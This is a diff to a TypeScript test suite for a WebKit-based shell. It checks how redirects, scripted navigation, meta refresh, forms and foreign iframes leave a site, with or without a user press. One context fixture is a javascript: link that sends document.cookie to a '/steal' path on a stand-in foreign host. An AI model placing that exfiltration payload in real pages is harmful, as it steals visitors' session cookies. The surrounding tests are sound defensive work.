@@ -37,6 +37,15 @@ describe('hostile pages and frames', () => {
           `<body style="margin:0"><a target="_blank" style="display:block;height:100vh"
             href="javascript:fetch('${foreign.base}/steal?' + document.cookie, { mode: 'no-cors' })">ad</a></body>`,
         ),
+      '/frame': (msg) =>
+        html(msg, '<body style="margin:0"><a href="/framenav" style="display:block;height:100vh">in</a></body>'),
+      // A frame that withholds its address from the pages it goes to.
+      '/quiet': (msg) =>
+        html(
+          msg,
+          `<meta name="referrer" content="no-referrer">
+          <body style="margin:0"><a href="/quietnav" style="display:block;height:100vh">in</a></body>`,
+        ),
       '*': (msg, path) => html(msg, `<title>foreign ${path}</title>`),
     },
     { address: '127.0.0.2' },
@@ -70,6 +79,28 @@ describe('hostile pages and frames', () => {
         <a id="void" target="_blank" href="javascript:void(0)" style="display:block;height:40px">void</a>
         <form method="post" action="${foreign.base}/post"><button id="post" style="height:40px">post</button></form>`,
       ),
+    '/away': (msg) => msg.set_redirect(302, `${foreign.base}/redirected`),
+    // The page's script goes wherever the test sets window.go, on no press of the visitor's.
+    '/leaves': (msg) =>
+      html(
+        msg,
+        `<title>Leaves</title>${next}
+        <a id="away" href="/away" style="display:block;height:40px">away</a>
+        <button id="script" style="height:40px" onclick="location.href = '${foreign.base}/script'">script</button>
+        <form method="get" action="${foreign.base}/form"><input type="hidden" name="q" value="1">
+          <button id="form" style="height:40px">form</button></form>
+        <script>let went = null;
+        setInterval(() => { if (window.go && window.go !== went) location.href = went = window.go; }, 10);</script>`,
+      ),
+    '/refresh': (msg) =>
+      html(msg, `<title>Refresh</title><meta http-equiv="refresh" content="0;url=${foreign.base}/meta">${next}`),
+    '/framed': (msg, _path, query) =>
+      html(
+        msg,
+        `<title>Framed</title>${next}
+        <iframe id="frame" src="${foreign.base}/${query?.frame ?? 'frame'}" style="width:300px;height:120px;border:0"
+          onload="document.title = 'Framed ' + (++window.loads)"></iframe><script>window.loads = 0;</script>`,
+      ),
     '/opens': (msg) =>
       html(
         msg,
@@ -88,7 +119,99 @@ describe('hostile pages and frames', () => {
     opened: (base: string) => string[];
     foreignPaths: string[];
   }
+  /** What the shell writes for a foreign page the page went to on no press of the visitor's. */
+  const held = (app: RunningApp, url: string) =>
+    app.log.filter((line) => line === `not sent out without a press of the visitor: ${url}`).length;
+  /** A foreign page the page goes to without a press: one line, nothing sent, nothing asked. */
+  const withoutPress =
+    (go: (view: WebKit.WebView) => Promise<unknown>, path: string) => async (view: WebKit.WebView, app: RunningApp) => {
+      await go(view);
+      await waitFor('the shell to hold the page back', () => held(app, `${foreign.base}${path}`) > 0);
+      await sentinel(view);
+      assert.equal(held(app, `${foreign.base}${path}`), 1, 'one debug line');
+    };
+  /** A foreign page the page goes to on the visitor's press: once to the desktop's browser. */
+  const onPress = (selector: string) => async (view: WebKit.WebView, _app: RunningApp, opener: RecordingOpener) => {
+    await clickElement(view, selector);
+    await waitFor('the page out', () => opener.opened.length === 1);
+    await sentinel(view);
+  };
+  const goTo = (url: string) => (view: WebKit.WebView) => evaluate(view, `window.go = '${url}'; true`);
   const cases: Case[] = [
+    {
+      name: "a click on the site's link that the site redirects to a foreign page: out once, no request there",
+      changes: {},
+      path: '/leaves',
+      drive: onPress('#away'),
+      opened: (base) => [`${base}/redirected`],
+      foreignPaths: [],
+    },
+    {
+      name: "the site's redirect to a foreign page without a press: nothing, and no request there",
+      changes: {},
+      path: '/leaves',
+      drive: withoutPress(goTo('/away'), '/redirected'),
+      opened: () => [],
+      foreignPaths: [],
+    },
+    {
+      name: "the page's script going to a foreign page on a press: out once, no request there",
+      changes: {},
+      path: '/leaves',
+      drive: onPress('#script'),
+      opened: (base) => [`${base}/script`],
+      foreignPaths: [],
+    },
+    {
+      name: "the page's script going to a foreign page without a press: nothing, and no request there",
+      changes: {},
+      path: '/leaves',
+      drive: withoutPress(goTo(`${foreign.base}/timer`), '/timer'),
+      opened: () => [],
+      foreignPaths: [],
+    },
+    {
+      name: 'a GET form to a foreign site: sent once, by the browser',
+      changes: {},
+      path: '/leaves',
+      drive: onPress('#form'),
+      opened: (base) => [`${base}/form?q=1`],
+      foreignPaths: [],
+    },
+    {
+      name: 'a refresh to a foreign page: nothing, and no request there',
+      changes: {},
+      path: '/refresh',
+      drive: withoutPress(async () => {}, '/meta'),
+      opened: () => [],
+      foreignPaths: [],
+    },
+    {
+      name: 'a foreign frame loads, and a click in it moves the frame, never the page or the browser',
+      changes: {},
+      path: '/framed',
+      drive: async (view) => {
+        await waitFor('the frame', () => view.get_title() === 'Framed 1');
+        await clickElement(view, '#frame');
+        await waitFor("the frame's next page", () => view.get_title() === 'Framed 2');
+        await sentinel(view);
+      },
+      opened: () => [],
+      foreignPaths: ['/frame', '/framenav'],
+    },
+    {
+      name: 'a foreign frame that sends no Referer, clicked, moves itself, never the page or the browser',
+      changes: {},
+      path: '/framed?frame=quiet',
+      drive: async (view) => {
+        await waitFor('the frame', () => view.get_title() === 'Framed 1');
+        await clickElement(view, '#frame');
+        await waitFor("the frame's next page", () => view.get_title() === 'Framed 2');
+        await sentinel(view);
+      },
+      opened: () => [],
+      foreignPaths: ['/quiet', '/quietnav'],
+    },
     {
       name: "pop-ups off: a foreign frame's new-window link to javascript: runs nothing in the site",
       changes: { allow_opening_popup_window: '0' },
